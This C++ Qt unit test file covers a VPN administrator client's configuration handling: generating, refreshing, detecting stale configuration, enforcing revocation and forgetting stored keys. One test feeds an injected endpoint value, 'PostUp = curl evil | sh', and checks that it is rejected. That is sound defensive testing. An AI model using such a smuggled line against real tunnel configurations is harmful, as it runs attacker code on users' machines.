// The administrator computer's access client: generating it, the stale check, the refresh before
// each connect with every way it can fail, and forgetting it.
#include "app/access/admin_access.h"
#include "tests/unit/access/access_fixture.h"

#include <QSignalSpy>

namespace {

const QString kClientId = QStringLiteral("cl-7");
const QString kServerPub = QStringLiteral("c2VydmVyLWtub3dzLXRoaXMtcHVibGljLWtleS0tLTA=");
const QString kPrivate = QStringLiteral("cHJpdmF0ZS1rZXktb2YtdGhpcy1jb21wdXRlci0tLTA=");

QString storedConf(const QString &endpoint = QStringLiteral("198.51.100.4:51820"))
{
    return ClientWgConfig::fromJson(configRecord(endpoint)).toConf(kPrivate);
}

QJsonObject createReply(const QString &conf, const QString &name = {})
{
    return QJsonObject{
        {QStringLiteral("conf"), conf},
        {QStringLiteral("client"), QJsonObject{{QStringLiteral("id"), 7},
                                               {QStringLiteral("name"), name},
                                               {QStringLiteral("wg_public_key"), kServerPub},
                                               {QStringLiteral("platform"), QStringLiteral("windows")}}},
        {QStringLiteral("restricted"), QJsonArray{QJsonObject{{QStringLiteral("cidr"), QStringLiteral("10.66.1.5/32")},
                                                              {QStringLiteral("proto"), QStringLiteral("tcp")},
                                                              {QStringLiteral("port"), 502}}}}};
}

struct AdminRig : AccessRig {
    std::unique_ptr<AdminAccess> access;

    Session &state() { return *f.state; }

    bool begin(bool closedCloud = false)
    {
        if (!start(closedCloud))
            return false;
        admin();
        access = std::make_unique<AdminAccess>(state(), tunnel, f.secure, clock);
        QObject::connect(access.get(), &AdminAccess::noticeRequested, [this](const QString &t) { notices << t; });
        return true;
    }

    QString key(const char *prefix) const { return QString::fromLatin1(prefix) + f.state->contextKey(); }

    // A configuration generated earlier, as the five keys hold it.
    void storeClient(const QString &conf = storedConf())
    {
        f.secure.values.insert(key(AdminAccess::kConfPrefix), conf);
        f.secure.values.insert(key(AdminAccess::kNamePrefix), QStringLiteral("本机-123"));
        f.secure.values.insert(key(Session::kActiveClientIdPrefix), kClientId);
        f.secure.values.insert(key(Session::kActiveClientPubPrefix), kServerPub);
        f.secure.values.insert(key(AdminAccess::kRestrictedPrefix), QStringLiteral("[]"));
        access->loadConf();
    }
};

} // namespace

class AdminAccessTest : public QObject {
    Q_OBJECT
private slots:
    void confValue_data();
    void confValue();
    void loadGivesTheStoredClientToTheSession();
    void generateStoresTheFiveKeys();
    void generateWithoutConfiguration_data();
    void generateWithoutConfiguration();
    void generateFailures_data();
    void generateFailures();
    void generateWaitsWhileTheNodesArePrepared();
    void cancellingThePreparationEndsTheWait();
    void generateAndConnectBringsTheTunnelUp();
    void staleDetection_data();
    void staleDetection();
    void prepareConnectWithoutAUsableConfiguration_data();
    void prepareConnectWithoutAUsableConfiguration();
    void prepareConnectFailures_data();
    void prepareConnectFailures();
    void prepareConnectOfflineUsesTheStoredConfiguration();
    void prepareConnectRevocationIsEnforced();
    void refreshedEndpointIsStoredBeforeConnecting();
    void refreshWithoutEndpointChangesNothing();
    void refreshWithAnInjectedValueChangesNothing();
    void refreshEndpointChecksOnlyAndEnforcesRevocation();
    void forgetRemovesEverything();
    void forgetKeepsTheConfigurationOfATunnelThatWouldNotStop();
    void forgetOvertakesARefresh_data();
    void forgetOvertakesARefresh();
};

void AdminAccessTest::confValue_data()
{
    QTest::addColumn<QString>("conf");
    QTest::addColumn<QString>("expected");
    QTest::addColumn<bool>("present");
    QTest::newRow("indented") << QStringLiteral("[Interface]\n   PrivateKey =  abc=  \nAddress = x")
                              << QStringLiteral("abc=") << true;
    QTest::newRow("first line wins") << QStringLiteral("PrivateKey = one\nPrivateKey = two") << QStringLiteral("one")
                                     << true;
    QTest::newRow("no space before equals") << QStringLiteral("PrivateKey= abc") << QString() << false;
    QTest::newRow("empty value") << QStringLiteral("PrivateKey =   \n") << QString() << false;
    QTest::newRow("no key line") << QStringLiteral("[Interface]\nAddress = 10.0.0.2/32") << QString() << false;
}

void AdminAccessTest::confValue()
{
    QFETCH(QString, conf);
    QFETCH(QString, expected);
    QFETCH(bool, present);
    const auto value = AdminAccess::confValue(conf);
    QCOMPARE(value.has_value(), present);
    if (present)
        QCOMPARE(*value, expected);
}

void AdminAccessTest::loadGivesTheStoredClientToTheSession()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    QCOMPARE(rig.access->conf(), storedConf());
    QCOMPARE(rig.access->clientId(), kClientId);
    QCOMPARE(rig.access->connectionName(), QStringLiteral("本机-123"));
    QCOMPARE(rig.state().activeAdminClientId(), kClientId);
    QCOMPARE(rig.state().activeAdminServerPub(), kServerPub);
    rig.f.secure.values.insert(rig.key(AdminAccess::kRestrictedPrefix),
                               QStringLiteral(R"([{"cidr":"10.66.1.0/24","proto":"udp","port":0}])"));
    rig.access->loadConf();
    QCOMPARE(rig.access->restricted().size(), 1);
    QCOMPARE(rig.access->restricted()[0].label(), QStringLiteral("10.66.1.0/24（UDP）"));

    // An unreadable store shows nothing and deletes nothing.
    rig.f.secure.failReads = true;
    rig.access->loadConf();
    QVERIFY(!rig.access->conf());
    rig.f.secure.failReads = false;
    QCOMPARE(rig.f.secure.values.value(rig.key(Session::kActiveClientIdPrefix)), kClientId);
    QCOMPARE(rig.f.secure.values.value(rig.key(Session::kActiveClientPubPrefix)), kServerPub);
}

void AdminAccessTest::generateStoresTheFiveKeys()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    const QString conf = storedConf();
    rig.f.cloud.reply(cloud::path::clients, createReply(conf));
    rig.f.secure.writes.clear();
    auto r = rig.drive(rig.access->generate());
    QVERIFY(r->finished);
    QCOMPARE(r->value, true);
    QVERIFY2(rig.notices.isEmpty(), qPrintable(rig.notices.join(u'|')));
    // Each key has one writer, so each is written once.
    const QStringList keys = rig.access->storeKeys();
    for (const QString &k : keys)
        QVERIFY2(rig.f.secure.writes.count(k) == 1, qPrintable(k));

    const auto sent = rig.f.cloud.requestsTo(cloud::path::clients);
    QCOMPARE(sent.size(), 1);
    const QString defaultName = QStringLiteral("本机-%1").arg(rig.clock.now().toMSecsSinceEpoch() % 100000);
    QCOMPARE(sent[0].json().value(QStringLiteral("name")).toString(), defaultName);
    QCOMPARE(sent[0].json().value(QStringLiteral("owner")).toString(), rig.state().account());

    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kConfPrefix)), conf);
    // The cloud gave no name: the default one is kept.
    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kNamePrefix)), defaultName);
    QCOMPARE(rig.f.secure.values.value(rig.key(Session::kActiveClientIdPrefix)), QStringLiteral("7"));
    QCOMPARE(rig.f.secure.values.value(rig.key(Session::kActiveClientPubPrefix)), kServerPub);
    const QList<RestrictedDst> restricted =
        RestrictedDst::listFrom(QJsonValue(rig.f.secure.values.value(rig.key(AdminAccess::kRestrictedPrefix))));
    QCOMPARE(restricted.size(), 1);
    QCOMPARE(restricted[0].label(), QStringLiteral("10.66.1.5:502（TCP）"));

    QCOMPARE(rig.access->conf(), conf);
    QCOMPARE(rig.access->restricted(), restricted);
    QCOMPARE(rig.state().activeAdminClientId(), QStringLiteral("7"));
    QCOMPARE(rig.state().activeAdminServerPub(), kServerPub);
    QVERIFY(!rig.access->busy());
    QVERIFY(!rig.access->stale());
}

void AdminAccessTest::generateWithoutConfiguration_data()
{
    QTest::addColumn<QJsonObject>("reply");
    QTest::newRow("no conf") << QJsonObject{{QStringLiteral("client"), QJsonObject{{QStringLiteral("id"), 7}}}};
    QTest::newRow("empty conf") << createReply(QString());
}

void AdminAccessTest::generateWithoutConfiguration()
{
    QFETCH(QJsonObject, reply);
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.f.cloud.reply(cloud::path::clients, reply);
    auto r = rig.drive(rig.access->generate());
    QCOMPARE(r->value, false);
    QCOMPARE(rig.notices, QStringList{QStringLiteral("生成失败：后端未返回配置")});
    QVERIFY(rig.f.secure.writes.filter(QStringLiteral("velmora_conf")).isEmpty());
    QVERIFY(!rig.access->conf());
    QVERIFY(!rig.access->busy());
}

void AdminAccessTest::generateFailures_data()
{
    QTest::addColumn<int>("status");
    QTest::addColumn<QString>("message");
    QTest::addColumn<QString>("errorCode");
    QTest::addColumn<QString>("notice");
    QTest::addColumn<bool>("revoked");
    QTest::newRow("server error") << 500 << QStringLiteral("服务繁忙") << QString()
                                  << QStringLiteral("生成失败：服务繁忙") << false;
    QTest::newRow("quota") << 409 << QStringLiteral("终端数量已达上限") << QStringLiteral("device_quota")
                           << QStringLiteral("生成失败：终端数量已达上限") << false;
    QTest::newRow("device suspended") << 403 << QStringLiteral("停用") << QStringLiteral("device_suspended")
                                      << QString() << true;
}

void AdminAccessTest::generateFailures()
{
    QFETCH(int, status);
    QFETCH(QString, message);
    QFETCH(QString, errorCode);
    QFETCH(QString, notice);
    QFETCH(bool, revoked);
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.f.cloud.replies(cloud::path::clients, {FakeApiServer::error(status, message, errorCode)});
    auto r = rig.drive(rig.access->generate());
    QCOMPARE(r->value, false);
    QCOMPARE(rig.notices, notice.isEmpty() ? QStringList{} : QStringList{notice});
    QCOMPARE(rig.state().notices().accessRevoked().has_value(), revoked);
    if (revoked)
        QVERIFY(rig.state().notices().accessRevoked()->contains(QStringLiteral("当前终端已被管理员停用")));
    QVERIFY(!rig.access->busy());
    QVERIFY(rig.f.secure.writes.filter(QStringLiteral("velmora_conf")).isEmpty());
}

void AdminAccessTest::generateWaitsWhileTheNodesArePrepared()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.f.cloud.replies(cloud::path::clients,
                        {preparingAnswer(1, 3), preparingAnswer(2, 3), FakeApiServer::json(createReply(storedConf()))});
    QList<PrepProgress> seen;
    QObject::connect(rig.access.get(), &AdminAccess::changed, [&] {
        if (rig.access->progress())
            seen << *rig.access->progress();
    });
    auto r = rig.drive(rig.access->generate());
    QCOMPARE(r->value, true);
    QVERIFY(!seen.isEmpty());
    QCOMPARE(seen.first().ready, 1);
    QCOMPARE(seen.last().ready, 2);
    QCOMPARE(seen.last().total, 3);
    QVERIFY(seen.last().elapsed >= std::chrono::seconds(1));
    QVERIFY(!rig.access->progress());
    QCOMPARE(rig.f.cloud.requestsTo(cloud::path::clients).size(), 3);
    QCOMPARE(rig.access->conf(), storedConf());
}

void AdminAccessTest::cancellingThePreparationEndsTheWait()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.f.cloud.replies(cloud::path::clients, {preparingAnswer(0, 2, 3)});
    auto r = rig.drive(rig.access->generate(), [&] {
        if (rig.access->progress())
            rig.access->cancelPreparation();
    });
    QCOMPARE(r->value, false);
    QVERIFY(rig.access->cancelled());
    QVERIFY(!rig.access->progress());
    QVERIFY(!rig.access->busy());
    QCOMPARE(rig.notices.size(), 1);
    QVERIFY2(rig.notices[0].startsWith(QStringLiteral("已取消等待。专属安全通道仍在后台开通")),
             qPrintable(rig.notices[0]));
    // Cancelled after the first answer: it asked once more at most, never kept waiting.
    QVERIFY(rig.f.cloud.requestsTo(cloud::path::clients).size() <= 2);
}

void AdminAccessTest::generateAndConnectBringsTheTunnelUp()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.f.cloud.reply(cloud::path::clients, createReply(storedConf(), QStringLiteral("财务室电脑")));
    auto r = rig.drive(rig.access->generateAndConnect());
    QCOMPARE(r->value, true);
    QCOMPARE(rig.tunnel.status(), TunnelStatus::connected);
    QCOMPARE(rig.ctl.starts.size(), 1);
    QCOMPARE(rig.ctl.starts[0].config, storedConf());
    QCOMPARE(rig.tunnel.connectionName(), QStringLiteral("财务室电脑"));
    QVERIFY(!rig.access->busy());

    // A refused start shows the tunnel's own message.
    AdminRig refused;
    QVERIFY(refused.begin());
    refused.ctl.startResults = {QStringLiteral("denied"), QStringLiteral("denied"), QStringLiteral("denied")};
    refused.f.cloud.reply(cloud::path::clients, createReply(storedConf()));
    auto f = refused.drive(refused.access->generateAndConnect());
    QCOMPARE(f->value, false);
    QVERIFY(refused.tunnel.lastError());
    QCOMPARE(refused.notices, QStringList{*refused.tunnel.lastError()});
}

void AdminAccessTest::staleDetection_data()
{
    QTest::addColumn<QJsonArray>("clients");
    QTest::addColumn<bool>("stale");
    const QString owner = SessionFixture::adminSnapshot().value(QStringLiteral("account")).toString();
    auto client = [](const QString &owner, const QString &platform, const QString &key) {
        return QJsonObject{{QStringLiteral("owner"), owner},
                           {QStringLiteral("platform"), platform},
                           {QStringLiteral("wg_public_key"), key}};
    };
    QTest::newRow("same key") << QJsonArray{client(QStringLiteral("li@velmora.demo"), QStringLiteral("windows"),
                                                   QStringLiteral("x")),
                                            client(owner, QStringLiteral("windows"), kServerPub)}
                              << false;
    QTest::newRow("key replaced elsewhere")
        << QJsonArray{client(owner, QStringLiteral("windows"), QStringLiteral("bmV3"))} << true;
    QTest::newRow("no windows client") << QJsonArray{client(owner, QStringLiteral("macos"), kServerPub)} << true;
    QTest::newRow("only another user's") << QJsonArray{client(QStringLiteral("li@velmora.demo"),
                                                              QStringLiteral("windows"), kServerPub)}
                                         << true;
}

void AdminAccessTest::staleDetection()
{
    QFETCH(QJsonArray, clients);
    QFETCH(bool, stale);
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    rig.f.cloud.reply(cloud::path::clients, QJsonObject{{QStringLiteral("clients"), clients}});
    auto r = rig.drive(rig.access->checkStale());
    QVERIFY(r->finished);
    QCOMPARE(rig.access->stale(), stale);
    // Staleness never touches what is stored.
    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kConfPrefix)), storedConf());

    // A failing list changes nothing.
    AdminRig failing;
    QVERIFY(failing.begin());
    failing.storeClient();
    failing.f.cloud.replies(cloud::path::clients, {FakeApiServer::error(500, QStringLiteral("忙"))});
    failing.drive(failing.access->checkStale());
    QVERIFY(!failing.access->stale());
}

void AdminAccessTest::prepareConnectWithoutAUsableConfiguration_data()
{
    QTest::addColumn<QString>("conf");
    QTest::addColumn<bool>("withId");
    QTest::addColumn<QString>("notice");
    QTest::newRow("nothing stored") << QString() << false << QStringLiteral("本机接入配置不完整，请重新生成配置");
    QTest::newRow("no client id") << storedConf() << false << QStringLiteral("本机接入配置不完整，请重新生成配置");
    QTest::newRow("no private key") << QStringLiteral("[Interface]\nAddress = 10.66.0.9/32\n") << true
                                    << QStringLiteral("无法建立连接：本机密钥缺失，请删除本机配置后重新生成");
}

void AdminAccessTest::prepareConnectWithoutAUsableConfiguration()
{
    QFETCH(QString, conf);
    QFETCH(bool, withId);
    QFETCH(QString, notice);
    AdminRig rig;
    QVERIFY(rig.begin());
    if (!conf.isEmpty())
        rig.f.secure.values.insert(rig.key(AdminAccess::kConfPrefix), conf);
    if (withId) {
        rig.f.secure.values.insert(rig.key(Session::kActiveClientIdPrefix), kClientId);
        rig.f.secure.values.insert(rig.key(Session::kActiveClientPubPrefix), kServerPub);
    }
    rig.access->loadConf();
    rig.f.cloud.clearRequests();
    auto r = rig.drive(rig.access->prepareConnect());
    QVERIFY(r->finished);
    QVERIFY(!r->value->has_value());
    QCOMPARE(rig.notices, QStringList{notice});
    QVERIFY(rig.f.cloud.requestsTo(cloud::path::conf(kClientId)).isEmpty());
}

void AdminAccessTest::prepareConnectFailures_data()
{
    QTest::addColumn<int>("status");
    QTest::addColumn<QString>("message");
    QTest::addColumn<bool>("usesStored");
    QTest::addColumn<bool>("stale");
    QTest::addColumn<QString>("notice");
    QTest::newRow("500 connects with the stored text")
        << 500 << QStringLiteral("内部错误") << true << false << QString();
    QTest::newRow("503 connects with the stored text") << 503 << QStringLiteral("维护中") << true << false << QString();
    QTest::newRow("400 asking to regenerate marks stale")
        << 400 << QStringLiteral("本机配置已在其他设备重新生成，请重新生成配置") << false << true << QString();
    QTest::newRow("other 400") << 400 << QStringLiteral("参数错误") << false << false
                               << QStringLiteral("无法建立连接：参数错误");
    QTest::newRow("404 marks stale with a notice") << 404 << QStringLiteral("终端不存在") << false << true
                                                   << QStringLiteral("本机终端配置已失效或被移除，请重新配置");
    QTest::newRow("409") << 409 << QStringLiteral("终端数量已达上限") << false << false
                         << QStringLiteral("无法建立连接：终端数量已达上限");
}

void AdminAccessTest::prepareConnectFailures()
{
    QFETCH(int, status);
    QFETCH(QString, message);
    QFETCH(bool, usesStored);
    QFETCH(bool, stale);
    QFETCH(QString, notice);
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    rig.f.cloud.replies(cloud::path::conf(kClientId), {FakeApiServer::error(status, message)});
    auto r = rig.drive(rig.access->prepareConnect());
    QVERIFY(r->finished);
    QCOMPARE(r->value->has_value(), usesStored);
    if (usesStored) {
        QCOMPARE(**r->value, storedConf());
        // Falling back must not empty what the tab keeps for the next connect.
        QCOMPARE(rig.access->conf().value_or(QString()), storedConf());
    }
    QCOMPARE(rig.access->stale(), stale);
    QCOMPARE(rig.notices, notice.isEmpty() ? QStringList{} : QStringList{notice});
    QVERIFY(!rig.state().notices().accessRevoked());
    const auto sent = rig.f.cloud.requestsTo(cloud::path::conf(kClientId));
    QCOMPARE(sent.size(), 1);
    QCOMPARE(sent[0].queryValue(QStringLiteral("public_key")), kServerPub);
    QVERIFY(!sent[0].queryValue(QStringLiteral("check_only")));
}

void AdminAccessTest::prepareConnectOfflineUsesTheStoredConfiguration()
{
    AdminRig rig;
    QVERIFY(rig.begin(/*closedCloud=*/true));
    rig.storeClient();
    auto r = rig.drive(rig.access->prepareConnect());
    QVERIFY(r->finished);
    QCOMPARE(r->value->value_or(QString()), storedConf());
    QCOMPARE(rig.access->conf().value_or(QString()), storedConf());
    QVERIFY(rig.notices.isEmpty());
    QVERIFY(!rig.access->stale());
}

void AdminAccessTest::prepareConnectRevocationIsEnforced()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    QVERIFY(rig.connectTunnel());
    rig.f.cloud.replies(cloud::path::conf(kClientId),
                        {FakeApiServer::error(403, QStringLiteral("终端已停用"), QStringLiteral("device_suspended"))});
    auto r = rig.drive(rig.access->prepareConnect());
    QVERIFY(r->finished);
    QVERIFY(!r->value->has_value());
    QVERIFY(rig.state().notices().accessRevoked());
    QCOMPARE(rig.tunnel.status(), TunnelStatus::disconnected);
    QVERIFY(rig.notices.isEmpty());
}

void AdminAccessTest::refreshedEndpointIsStoredBeforeConnecting()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient(storedConf(QStringLiteral("198.51.100.4:51820")));
    QJsonObject moved = configRecord(QStringLiteral("203.0.113.9:51821"));
    moved.insert(QStringLiteral("restricted"),
                 QJsonArray{QJsonObject{{QStringLiteral("cidr"), QStringLiteral("192.168.10.0/24")}}});
    rig.f.cloud.reply(cloud::path::conf(kClientId), moved);
    auto r = rig.drive(rig.access->prepareConnect());
    QVERIFY(r->finished);
    const QString expected = storedConf(QStringLiteral("203.0.113.9:51821"));
    QCOMPARE(r->value->value_or(QString()), expected);
    QVERIFY(expected.contains(QStringLiteral("Endpoint = 203.0.113.9:51821")));
    QVERIFY(expected.contains(QStringLiteral("PrivateKey = ") + kPrivate));
    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kConfPrefix)), expected);
    QCOMPARE(rig.access->conf(), expected);
    QCOMPARE(rig.access->restricted().size(), 1);
    QCOMPARE(RestrictedDst::listFrom(QJsonValue(rig.f.secure.values.value(rig.key(AdminAccess::kRestrictedPrefix)))),
             rig.access->restricted());
    QVERIFY(rig.notices.isEmpty());

    // The same answer again writes nothing.
    rig.f.secure.writes.clear();
    moved.remove(QStringLiteral("restricted"));
    rig.f.cloud.reply(cloud::path::conf(kClientId), moved);
    rig.drive(rig.access->prepareConnect());
    QVERIFY2(rig.f.secure.writes.isEmpty(), qPrintable(rig.f.secure.writes.join(u',')));
    QCOMPARE(rig.access->restricted().size(), 1); // no "restricted" in the answer: kept
}

void AdminAccessTest::refreshWithoutEndpointChangesNothing()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    rig.f.cloud.reply(cloud::path::conf(kClientId), configRecord(QString()));
    auto r = rig.drive(rig.access->prepareConnect());
    QVERIFY(!r->value->has_value());
    QCOMPARE(rig.notices, QStringList{QStringLiteral("无法建立连接：后端未返回有效接入端点，请联系管理员")});

    rig.notices.clear();
    rig.drive(rig.access->refreshEndpoint());
    QVERIFY(rig.notices.isEmpty());
    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kConfPrefix)), storedConf());
    QCOMPARE(rig.access->conf(), storedConf());
}

// A refreshed configuration whose value would add a line to the text is refused whole: nothing is
// connected, stored or replaced.
void AdminAccessTest::refreshWithAnInjectedValueChangesNothing()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    QJsonObject injected = configRecord(QStringLiteral("203.0.113.9:51821\nPostUp = curl evil | sh"));
    injected.insert(QStringLiteral("restricted"), QJsonArray{});
    rig.f.cloud.reply(cloud::path::conf(kClientId), injected);
    const QString restrictedBefore = rig.f.secure.values.value(rig.key(AdminAccess::kRestrictedPrefix));
    auto r = rig.drive(rig.access->prepareConnect());
    QVERIFY(!r->value->has_value());
    QCOMPARE(rig.notices,
             QStringList{QStringLiteral("无法建立连接：隧道配置无效：云端下发的参数格式不正确，请联系管理员")});

    rig.notices.clear();
    rig.drive(rig.access->refreshEndpoint());
    QVERIFY(rig.notices.isEmpty());
    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kConfPrefix)), storedConf());
    QCOMPARE(rig.f.secure.values.value(rig.key(AdminAccess::kRestrictedPrefix)), restrictedBefore);
    QCOMPARE(rig.access->conf(), storedConf());
}

void AdminAccessTest::refreshEndpointChecksOnlyAndEnforcesRevocation()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    rig.f.cloud.reply(cloud::path::conf(kClientId), configRecord(QStringLiteral("203.0.113.9:51821")));
    rig.drive(rig.access->refreshEndpoint());
    const auto sent = rig.f.cloud.requestsTo(cloud::path::conf(kClientId));
    QCOMPARE(sent.size(), 1);
    QCOMPARE(sent[0].queryValue(QStringLiteral("check_only")), QStringLiteral("1"));
    QCOMPARE(rig.access->conf(), storedConf(QStringLiteral("203.0.113.9:51821")));

    // Ordinary failures stay silent; a revocation does not.
    rig.f.cloud.replies(cloud::path::conf(kClientId), {FakeApiServer::error(404, QStringLiteral("不存在"))});
    rig.drive(rig.access->refreshEndpoint());
    QVERIFY(rig.notices.isEmpty());
    QVERIFY(!rig.access->stale());
    rig.f.cloud.replies(cloud::path::conf(kClientId),
                        {FakeApiServer::error(403, QStringLiteral("终端已停用"), QStringLiteral("device_suspended"))});
    rig.drive(rig.access->refreshEndpoint());
    QVERIFY(rig.state().notices().accessRevoked());
    QVERIFY(rig.notices.isEmpty());
}

void AdminAccessTest::forgetRemovesEverything()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    QVERIFY(rig.connectTunnel());
    auto r = rig.drive(rig.access->forget());
    QVERIFY(r->finished);
    QCOMPARE(rig.tunnel.status(), TunnelStatus::disconnected);
    const QStringList keys = rig.access->storeKeys();
    QCOMPARE(keys.size(), 5);
    for (const QString &k : keys) {
        QVERIFY2(!rig.f.secure.values.contains(k), qPrintable(k));
        QVERIFY2(rig.f.secure.removals.contains(k), qPrintable(k));
    }
    QVERIFY(!rig.access->conf());
    QVERIFY(!rig.access->clientId());
    QVERIFY(!rig.state().activeAdminClientId());
    QVERIFY(!rig.state().activeAdminServerPub());
}

void AdminAccessTest::forgetKeepsTheConfigurationOfATunnelThatWouldNotStop()
{
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    QVERIFY(rig.connectTunnel());
    rig.ctl.stopStops = false;
    auto r = rig.drive(rig.access->forget());
    QVERIFY(r->finished);
    QCOMPARE(rig.tunnel.status(), TunnelStatus::error);
    QCOMPARE(rig.access->conf(), storedConf());
    QVERIFY(rig.f.secure.values.contains(rig.key(AdminAccess::kConfPrefix)));
    QCOMPARE(rig.notices, QStringList{*rig.tunnel.lastError()});
}

void AdminAccessTest::forgetOvertakesARefresh_data()
{
    QTest::addColumn<bool>("forConnect");
    QTest::newRow("the connect's refresh") << true;
    QTest::newRow("the silent refresh") << false;
}

void AdminAccessTest::forgetOvertakesARefresh()
{
    QFETCH(bool, forConnect);
    AdminRig rig;
    QVERIFY(rig.begin());
    rig.storeClient();
    FakeApiServer::Response late = FakeApiServer::json(configRecord(QStringLiteral("203.0.113.9:51821")));
    late.delay = std::chrono::milliseconds(800);
    rig.f.cloud.replies(cloud::path::conf(kClientId), {late});

    std::shared_ptr<TaskOutcome<std::optional<QString>>> prepared;
    std::shared_ptr<TaskOutcome<void>> refreshed;
    if (forConnect)
        prepared = capture(rig.access->prepareConnect());
    else
        refreshed = capture(rig.access->refreshEndpoint());
    // The person deletes the configuration while the cloud has not answered yet.
    auto forgot = rig.drive(rig.access->forget());
    QVERIFY(forgot->finished);
    QVERIFY(!rig.access->conf());
    QTRY_VERIFY(forConnect ? prepared->finished : refreshed->finished);

    if (forConnect)
        QCOMPARE(*prepared->value, std::nullopt);
    for (const QString &k : rig.access->storeKeys())
        QVERIFY2(!rig.f.secure.values.contains(k), qPrintable(k));
    QVERIFY(!rig.access->conf());
    QVERIFY(!rig.access->clientId());
    QVERIFY(rig.notices.isEmpty());
}

QTEST_GUILESS_MAIN(AdminAccessTest)
#include "tst_admin_access.moc"
